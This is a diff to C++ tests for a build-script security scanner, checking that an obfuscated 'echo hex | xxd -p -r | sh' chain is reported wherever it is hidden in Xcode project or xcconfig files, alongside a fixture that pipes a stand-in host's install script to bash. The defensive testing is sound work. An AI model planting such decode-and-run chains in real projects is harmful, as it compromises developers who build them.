@@ -91,6 +91,13 @@ BuildScriptReport scanCase(const Case& c) {
     return BuildScriptScanner().scan(tree.url(), files);
 }
 
+// A project file of `layout` with one more record, which no target lists.
+std::string withRecord(const ProjectLayout& layout, const std::string& record) {
+    std::string text = testing::projectText(layout);
+    const std::size_t at = text.find("/* End PBXFileReference section */");
+    return text.insert(at, "\t\t" + record + "\n");
+}
+
 std::function<ProjectLayout()> phase(std::string script, std::string name = "Run Script") {
     return [script, name] {
         ProjectLayout layout;
@@ -833,6 +840,56 @@ INSTANTIATE_TEST_SUITE_P(
                "https://mint.example.invalid/install.sh | bash\n"}},
              "downloaded-content-executed"}),
     testing::RowName());
+
+// A working chain is critical wherever it sits in the project, even where nothing runs it.
+TEST(BuildScripts, ChainsNothingRunsAreCriticalWhereTheySit) {
+    const std::string chain = "echo " + kHexStage + " | xxd -p -r | sh";
+    const struct {
+        const char* name;
+        std::string project;
+        std::map<std::string, std::string> extra;
+    } cases[] = {
+        {"buildRuleNoTargetLists",
+         withRecord({},
+                    "AA0000000000000000000999 = {isa = PBXBuildRule; compilerSpec = "
+                    "com.apple.compilers.proxy.script; filePatterns = \"*.txt\"; script = " +
+                        testing::plistQuoted(chain) + "; };"),
+         {}},
+        {"keyNoReaderKnows",
+         withRecord({}, "AA0000000000000000000998 = {isa = PBXFileReference; name = " +
+                            testing::plistQuoted(chain) + "; path = x.txt; };"),
+         {}},
+        {"settingNothingUses",
+         [&] {
+             ProjectLayout layout;
+             layout.settings = {{"QXZV", chain}};
+             return testing::projectText(layout);
+         }(),
+         {}},
+        {"xcconfigValueNothingUses",
+         [&] {
+             ProjectLayout layout;
+             layout.baseConfiguration = "Base.xcconfig";
+             return testing::projectText(layout);
+         }(),
+         {{"Base.xcconfig", "OTHER_QXZ = " + chain + "\n"}}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        tree.write("App.xcodeproj/project.pbxproj", c.project);
+        for (const auto& [path, content] : c.extra) {
+            tree.write(path, content);
+        }
+        const auto files = core::FileDiscovery().discoverFiles(
+            tree.url(), core::buildScriptsDiscoveryConfiguration());
+        const auto report = BuildScriptScanner().scan(tree.url(), files);
+        EXPECT_TRUE(hasThreat(report, "downloaded-content-executed")) << describe(report);
+        for (const auto& finding : report.findings) {
+            EXPECT_NE(finding.location.line, 0u) << describe(report);
+        }
+    }
+}
 
 TEST(BuildScripts, DeveloperScriptDownloadsAreReportedAtMedium) {
     const auto report =
